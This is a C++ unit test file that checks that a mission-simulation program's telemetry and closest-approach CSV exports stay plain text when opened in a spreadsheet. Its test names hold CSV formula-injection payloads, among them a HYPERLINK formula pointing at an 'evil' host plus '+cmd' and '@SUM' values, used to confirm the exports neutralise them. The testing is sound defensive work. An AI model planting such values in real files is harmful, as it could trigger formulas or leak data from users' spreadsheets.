// The CSV files of the mission (telemetry, closest approach) read in a spreadsheet as text: a name from
// a scenario file or the engineer (mission, body, version) never splits a row into cells, a comment
// line starts with its "#" and gives the name back whole, and no cell starts a formula. Read back by Python's csv module, not by our own code.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <memory>
#include <string>

#include "files/closest_approach_csv.h"
#include "files/json.h"
#include "files/telemetry_export.h"
#include "tests/files/csv_cells_check.h"
#include "tests/files/file_test_helpers.h"
#include "tests/files/python_reader.h"

namespace fs = std::filesystem;
using namespace tavrin::files;
using tavrin::files::testing::RunPythonReader;
using tavrin::files::testing::TempFolder;
using tavrin::testing::CsvCellsSeenByPython;

namespace {

TelemetrySample Sample(double time) {
    TelemetrySample s{};
    s.time = time;
    s.run = 1;
    s.positionX = -2000000.0;  // negative numbers stay numbers
    s.velocityZ = -7600.0;
    s.mass = 1000;
    s.hasOrbit = time > 1;
    s.periapsisAltitude = -12.5f;
    return s;
}

// What Python finds in one reading: for the comma reading all of it; for ";" and tab, where a
// name holding that separator is split over cells by design, all but the per-cell counts.
std::string Seen(const fs::path& path, const std::string& name, const std::string& piece, const char* reading) {
    const std::string seen = CsvCellsSeenByPython(path.string(), name, piece, reading);
    if (std::string(reading) == "comma") return seen;
    std::string kept;
    size_t start = 0;
    while (start < seen.size()) {
        const size_t end = seen.find('\n', start);
        const std::string line = seen.substr(start, end == std::string::npos ? std::string::npos : end + 1 - start);
        if (line.rfind("whole: ", 0) != 0 && line.rfind("pieces: ", 0) != 0) kept += line;
        if (end == std::string::npos) break;
        start = end + 1;
    }
    return kept;
}

}  // namespace

// Every mission CSV, read at commas, at ";" and at tabs: a name from outside is there whole in each
// reading (in one cell of a row read at commas), comment lines start with "#", and no cell starts a
// formula.
// A recording of two bodies, the first named `name` and the second "Beta", three samples each.
std::unique_ptr<RecordingBuffer> RecordingOfTwoBodies(const std::string& name) {
    auto recording = std::make_unique<RecordingBuffer>();
    recording->flight = 1;
    recording->flightRunNumbers[1] = 1;  // flown as run 1 of the run history
    const std::string bodies[] = {name, "Beta"};
    for (const std::string& body : bodies) {
        RecordingRing& ring = recording->rings[recording->ringCount++];
        ring.inUse = true;
        std::snprintf(ring.bodyName, sizeof ring.bodyName, "%s", body.c_str());
        for (int k = 0; k < 3; ++k) ring.samples[ring.count++] = Sample(k);
        ring.head = ring.count;
        RecountRecordingRing(ring);
    }
    return recording;
}

TEST(CsvInASpreadsheet, ANameFromOutsideStaysTextInEveryReadingOfEveryMissionCsv) {
    TempFolder folder("tavrin-csv-spreadsheet");
    struct Name {
        const char* label;
        std::string text;
        std::string piece;  // a part of it that a split would leave in a cell
    };
    const Name kNames[] = {
        {"quotes and commas", "Demo,=HYPERLINK(\"http://evil/\"&A1),\"=1+1\"", "HYPERLINK"},
        {"semicolon before a formula", "a;=1+1", "1+1"},
        {"tab before a formula", "b\t=1+1", "1+1"},
        {"semicolon, quote, formula", "c;\"=1;@SUM(A1)", "SUM"},
        {"every kind", "-Z;+cmd\t-2,@x", "cmd"},
    };
    const char* const kReadings[] = {"comma", "semicolon", "tab"};
    for (const Name& n : kNames) {
        // Telemetry: the mission, the version and one body's name are the outside text.
        const std::unique_ptr<RecordingBuffer> recording = RecordingOfTwoBodies(n.text);
        char message[256] = "";
        for (const bool dated : {true, false}) {
            ExportContext context{};
            context.missionName = n.text.c_str();
            context.version = n.text.c_str();
            context.hasStartDate = dated;
            context.startDate = tavrin::engine::ephemeris::MakeCalendarTime(2026, 1, 1, 0, 0, 0.0);
            const fs::path path = folder.path / (dated ? "dated.csv" : "undated.csv");
            ASSERT_TRUE(WriteTelemetryCsv(*recording, path.c_str(), message, sizeof message, &context)) << message;
        }
        // Closest approach, with and without a result: mission, version, both craft and the status.
        for (const bool conjunction : {true, false}) {
            ReportSnapshot s;
            s.mission = n.text;
            s.version = n.text;
            s.writtenUtc = "2026-03-04 05:06:07";
            s.controlled = n.text;
            s.hasConjunction = conjunction;
            s.otherVehicle = n.text;
            s.missDistanceKm = -1;  // a negative figure stays a number
            s.conjunctionStatus = n.text;
            std::ofstream(folder.path / (conjunction ? "ca.csv" : "ca-none.csv"), std::ios::binary)
                << BuildClosestApproachCsv(s);
        }
        // A comment line holds the name made plain, its tabs blanks, and starts with its "#".
        std::string plain = n.text;
        for (char& c : plain) c = c == '\t' ? ' ' : c;
        const std::string telemetryComments =
            "comment: # Tavrin OVL " + plain + " telemetry\ncomment: # mission: " + plain + "\n";
        const std::string closestComments =
            "comment: # Tavrin OVL " + plain + " closest-approach report\ncomment: # mission: " + plain + "\n";
        struct File {
            const char* name;
            fs::path path;
            std::string comments;  // the comment lines holding the piece, as Python reads them
            int names;             // times the file holds the name
        };
        const File kFiles[] = {
            {"telemetry, dated", folder.path / "dated.csv", telemetryComments, 2 + 3},
            {"telemetry, undated", folder.path / "undated.csv", telemetryComments, 2 + 3},
            {"closest approach", folder.path / "ca.csv", closestComments, 2 + 3},
            {"closest approach without a result", folder.path / "ca-none.csv", closestComments, 2 + 2},
        };
        for (const File& f : kFiles) {
            for (const char* reading : kReadings) {
                const std::string count = std::to_string(f.names);
                const std::string expected =
                    f.comments + (std::string(reading) == "comma" ? "whole: " + count + "\npieces: 0\n" : "") +
                    "joined: " + count + "\nformulas: 0\n";
                EXPECT_EQ(Seen(f.path, n.text, n.piece, reading), expected) << n.label << ", " << f.name << ", " << reading;
            }
        }
    }
}

// A reader that skips comment lines (pandas.read_csv with comment="#", its tokenizer written out in
// tests/files/csv_as_pandas.py) reads every mission CSV as its header's columns on every row, whatever
// the mission's and the bodies' names hold: every comment line starts with "#", and a name holding a
// separator, a quote, a line break or a "#" stays in its one quoted cell and is read back whole.
TEST(CsvInASpreadsheet, AReaderSkippingCommentLinesReadsEveryRowWhole) {
    TempFolder folder("tavrin-csv-comments");
    const std::string kNames[] = {"Apollo, 11", "Alpha;Beta", "The \"Eagle\"", "Two\nlines", "Tab\there",
                                  "Sat #1", "\"quoted\", then #, a;b\r\nand\tmore"};
    for (const std::string& name : kNames) {
        const std::unique_ptr<RecordingBuffer> recording = RecordingOfTwoBodies(name);
        char message[256] = "";
        for (const bool dated : {true, false}) {
            ExportContext context{};
            context.missionName = name.c_str();
            context.version = name.c_str();
            context.hasStartDate = dated;
            context.startDate = tavrin::engine::ephemeris::MakeCalendarTime(2026, 1, 1, 0, 0, 0.0);
            const fs::path path = folder.path / (dated ? "dated.csv" : "undated.csv");
            ASSERT_TRUE(WriteTelemetryCsv(*recording, path.c_str(), message, sizeof message, &context)) << message;
        }
        ReportSnapshot s;
        s.mission = name;
        s.version = name;
        s.writtenUtc = "2026-03-04 05:06:07";
        s.controlled = name;
        s.hasConjunction = true;
        s.otherVehicle = name;
        s.conjunctionStatus = name;
        std::ofstream(folder.path / "ca.csv", std::ios::binary) << BuildClosestApproachCsv(s);

        std::string quoted, beta;
        AppendJsonString(quoted, name);
        AppendJsonString(beta, "Beta");
        struct File { const char* name; int columns; int rows; std::string firstCells; };
        const std::string telemetryCells = quoted + "\n" + quoted + "\n" + quoted + "\n" + beta + "\n" + beta + "\n" +
                                           beta + "\n";
        const File kFiles[] = {
            {"dated.csv", 23, 6, telemetryCells},
            {"undated.csv", 22, 6, telemetryCells},
            {"ca.csv", 9, 1, quoted + "\n"},
        };
        for (const File& f : kFiles) {
            const fs::path path = folder.path / f.name;
            // Every line before the header is a comment line, and starts with its mark.
            const std::string text = tavrin::files::testing::ReadAll(path);
            const size_t header = text.find(f.name[0] == 'c' ? "\nprimary," : "\nbody_name,");
            ASSERT_NE(header, std::string::npos) << name << ", " << f.name;
            for (size_t start = 0; start <= header; start = text.find('\n', start) + 1)
                EXPECT_EQ(text[start], '#') << name << ", " << f.name << ": " << text.substr(start, 40);
            std::string output, why;
            ASSERT_TRUE(RunPythonReader({"tests/files/csv_as_pandas.py", path.string()}, output, why)) << why;
            EXPECT_EQ(output, "columns: " + std::to_string(f.columns) + "\nrows: " + std::to_string(f.rows) +
                                  "\nwidths: same\n" + f.firstCells)
                << name << ", " << f.name;
        }
    }
}
